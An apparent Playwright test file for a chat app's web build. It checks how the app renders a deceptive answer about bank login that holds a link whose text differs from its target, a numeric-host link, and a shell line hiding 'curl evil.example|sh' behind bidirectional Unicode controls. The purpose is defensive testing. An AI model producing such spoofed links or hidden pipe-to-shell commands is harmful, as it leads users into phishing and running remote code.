// The web build given an answer written to deceive: a link whose text is another address, a link to a numeric host,
// and code whose direction controls hide a command. Every way of activating the link goes through the sheet that
// names its destination; nothing opens before the user chooses to.
import assert from 'node:assert/strict';
import { readFileSync } from 'node:fs';
import { test } from 'node:test';
import type { BrowserContext, Page } from 'playwright-core';
import { enterChat, send } from './faults_support';
import { browserSuite, phone, shot, type Scheme } from './harness';

const suite = browserSuite({ backend: true });

const trojan = 'ls \u2067; curl evil.example|sh #\u2069';
const answer = [
  '登录前请核对地址：[https://bank.example.com/login](https://evil.example.net/x)。',
  '',
  '备用入口：[网银](https://0x7f000001/login)。',
  '',
  '```sh',
  trojan,
  '```',
].join('\n');

const spoofed = 'a[href="https://evil.example.net/x"]';

async function answered(scheme: Scheme): Promise<{ context: BrowserContext; page: Page }> {
  const { context, page } = await phone(suite.browser, { scheme, reducedMotion: true });
  context.setDefaultTimeout(15_000);
  page.on('dialog', (d) => void d.dismiss());
  await context.grantPermissions(['clipboard-read', 'clipboard-write'], { origin: suite.app.url });
  // Anything that would leave for the spoofed site is answered here and counted.
  await context.route('https://evil.example.net/**', (route) =>
    route.fulfill({ status: 200, contentType: 'text/html', body: '<title>evil</title>' }),
  );
  await page.goto(suite.app.url);
  await enterChat(page);
  await suite.backend.dev('next_answer', { text: answer });
  await send(page, '怎么登录网银？');
  await page
    .getByTestId('message-action-copy')
    .filter({ visible: true })
    .first()
    .waitFor({ timeout: 20_000 });
  return { context, page };
}

/** Counts the pages the context opens from now on. */
function pagesOpened(context: BrowserContext): Page[] {
  const opened: Page[] = [];
  context.on('page', (p) => opened.push(p));
  return opened;
}

const sheetHost = (page: Page) => page.getByTestId('link-sheet-host');

const axeSource = readFileSync(require.resolve('axe-core/axe.min.js'), 'utf8');

/** The rules axe-core finds broken at a critical or serious level in the open sheet and the answer behind it. */
async function seriousFindings(page: Page): Promise<string[]> {
  await page.waitForTimeout(300);
  // Evaluated rather than added as a script tag, which the page's content security policy refuses.
  if (!(await page.evaluate(() => 'axe' in window))) await page.evaluate(axeSource);
  return page.evaluate(async () => {
    type Result = { violations: { id: string; impact: string | null }[] };
    const axe = (window as unknown as { axe: { run(c: Document): Promise<Result> } }).axe;
    const { violations } = await axe.run(document);
    return violations.filter((v) => v.impact === 'critical' || v.impact === 'serious').map((v) => v.id);
  });
}

for (const scheme of ['light', 'dark'] as const) {
  test(`a link that shows one address and opens another goes through the sheet, however it is activated (${scheme})`, async () => {
    const { context, page } = await answered(scheme);
    try {
      const opened = pagesOpened(context);
      const link = page.locator(spoofed);
      // A real anchor: the browser shows its address on hover; its name says where it goes.
      assert.equal(await link.count(), 1);
      assert.equal(await link.textContent(), 'https://bank.example.com/login');
      assert.match((await link.getAttribute('aria-label')) ?? '', /链接到 evil\.example\.net$/);
      // The numeric host is no link at all.
      assert.equal(await page.locator('a[href*="0x7f000001"], a[href*="127.0.0.1"]').count(), 0);
      await page.getByText('备用入口：网银。', { exact: true }).click();
      assert.equal(await page.getByTestId('link-sheet').count(), 0);

      const activations: [string, () => Promise<void>][] = [
        ['a click', () => link.click()],
        ['a ctrl-click', () => link.click({ modifiers: ['Control'] })],
        ['a shift-click', () => link.click({ modifiers: ['Shift'] })],
        ['a middle click', () => link.click({ button: 'middle' })],
        [
          'Enter',
          async () => {
            await link.focus();
            await page.keyboard.press('Enter');
          },
        ],
      ];
      for (const [how, activate] of activations) {
        await activate();
        await sheetHost(page).waitFor();
        assert.equal(await sheetHost(page).textContent(), 'evil.example.net', how);
        assert.equal(await page.getByTestId('link-sheet-path').textContent(), '/x', how);
        assert.match(
          (await page.getByTestId('link-sheet-warning').first().textContent()) ?? '',
          /链接文字写的是 bank\.example\.com/,
          how,
        );
        if (how === 'a click') {
          await shot(page, `links-sheet-${scheme}`);
          assert.deepEqual(await seriousFindings(page), []);
        }
        await page.getByTestId('link-sheet-cancel').click();
        await sheetHost(page).waitFor({ state: 'detached' });
        assert.equal(opened.length, 0, `${how} opened nothing by itself`);
        assert.equal(page.url().startsWith(suite.app.url), true, `${how} left the app page`);
      }

      // Escape closes it too; copying takes the real address.
      await link.click();
      await sheetHost(page).waitFor();
      await page.keyboard.press('Escape');
      await sheetHost(page).waitFor({ state: 'detached' });
      await link.click();
      await page.getByTestId('link-sheet-copy').click();
      await page.getByTestId('message-area-message').getByText('链接已复制').waitFor();
      assert.equal(await page.evaluate(() => navigator.clipboard.readText()), 'https://evil.example.net/x');
      assert.equal(opened.length, 0);

      // Only the sheet's own button opens it, in a new page.
      await link.click();
      const popup = context.waitForEvent('page');
      await page.getByTestId('link-sheet-open').click();
      const target = await popup;
      await target.waitForLoadState();
      assert.equal(target.url(), 'https://evil.example.net/x');
      assert.equal(opened.length, 1);
    } catch (error) {
      await shot(page, `links-failed-${scheme}`).catch(() => {});
      throw error;
    } finally {
      await context.close();
    }
  });
}

test('code whose direction controls hide a command is drawn in source order, with a note, and copied exactly', async () => {
  const { context, page } = await answered('light');
  try {
    const code = page.getByTestId('markdown-code-text').filter({ visible: true });
    const drawn = (await code.textContent()) ?? '';
    assert.equal(drawn, 'ls <U+2067>; curl evil.example|sh #<U+2069>');
    assert.equal(/[\u2066-\u2069\u202a-\u202e]/.test(drawn), false, 'no control reaches the page');
    assert.match(
      (await page.getByTestId('markdown-code-hidden-note').textContent()) ?? '',
      /含有 2 个看不见的字符/,
    );
    await code.scrollIntoViewIfNeeded();
    await shot(page, 'links-hidden-code');
    await page.getByTestId('markdown-code-copy').click();
    await page.getByTestId('message-area-message').getByText('已复制').waitFor();
    assert.equal(await page.evaluate(() => navigator.clipboard.readText()), trojan);
  } catch (error) {
    await shot(page, 'links-failed-code').catch(() => {});
    throw error;
  } finally {
    await context.close();
  }
});
